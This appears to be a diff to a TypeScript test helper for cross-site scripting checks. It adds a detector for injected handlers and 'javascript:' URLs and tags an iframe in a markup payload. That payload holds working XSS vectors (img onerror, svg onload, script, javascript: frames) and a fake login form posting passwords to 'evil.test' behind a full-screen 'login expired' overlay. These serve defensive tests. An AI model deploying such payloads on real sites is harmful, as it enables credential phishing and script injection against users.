@@ -3,13 +3,16 @@
 import type { PageTable } from '../shell/pageTable'
 import { LIST_SHAPES } from './listShapes'
 
-/** The attribute of the document element in which a payload that ran leaves its name. */
+/** The attribute of the document element to which each payload that ran adds its name. */
 export const RAN_MARK = 'data-hostile-ran'
 
-const ran = (what: string, doc = 'document') => `${doc}.documentElement.setAttribute('${RAN_MARK}','${what}')`
+const ran = (what: string, doc = 'document') => {
+  const el = `${doc}.documentElement`
+  return `${el}.setAttribute('${RAN_MARK}',(${el}.getAttribute('${RAN_MARK}')||'')+'${what};')`
+}
 
 /**
- * Markup that runs something when a page shows it unsanitized: each piece leaves its name on the
+ * Markup that runs something when a page shows it unsanitized: each piece adds its name to the
  * document element (the document, not `window`: the test DOM runs handlers in a global of its
  * own). The form and the full-screen box are marked `data-hostile`, so that a sweep can tell
  * them from the app's own.
@@ -17,7 +20,7 @@ const ran = (what: string, doc = 'document') => `${doc}.documentElement.setAttri
 export const PAYLOAD =
   `<img src="x" onerror="${ran('img onerror')}"><script>${ran('script')}</script>` +
   `<a href="javascript:${ran('javascript: link')}">x</a><svg onload="${ran('svg onload')}"></svg>` +
-  `<iframe src="javascript:${ran('javascript: frame', 'parent.document')}"></iframe>` +
+  `<iframe data-hostile src="javascript:${ran('javascript: frame', 'parent.document')}"></iframe>` +
   `<input autofocus onfocus="${ran('input onfocus')}">` +
   `<form data-hostile action="https://evil.test/"><input data-hostile name="pw"><button data-hostile>登 录</button></form>` +
   `<div data-hostile style="position:fixed;inset:0;z-index:99999;background:#fff">登录已失效</div>`
@@ -122,4 +125,27 @@ export function hostileParams(payload: string): Record<string, string> {
       typeof prop === 'string' && prop !== 'then' && prop !== 'toJSON' && !prop.startsWith('__v') && !(prop in Object.prototype) ? payload : Reflect.get(target, prop),
     has: (_, prop) => typeof prop === 'string',
   })
+}
+
+/**
+ * What got into the page from the server's markup: scripts, handlers, script addresses, and the
+ * payload's frames, form controls and full-screen boxes; not inside `skip`. Self-contained: the
+ * browser pass runs it in the page.
+ */
+export function injected(root: ParentNode, skip?: string): string[] {
+  const found: string[] = []
+  for (const el of root.querySelectorAll('*')) {
+    if (skip && el.closest(skip)) continue
+    const tag = el.tagName.toLowerCase()
+    if (tag === 'script') found.push('script element')
+    for (const a of el.attributes) {
+      if (/^on/i.test(a.name)) found.push(`${tag}[${a.name}]`)
+      if (/^\s*javascript:/i.test(a.value)) found.push(`${tag}[${a.name}=javascript:]`)
+    }
+    if (el.hasAttribute('data-hostile')) {
+      if (/^(iframe|form|input|button)$/.test(tag)) found.push(`${tag} from the server`)
+      if (/position|z-index|inset/i.test(el.getAttribute('style') ?? '')) found.push(`${tag} positioned by the server`)
+    }
+  }
+  return found
 }
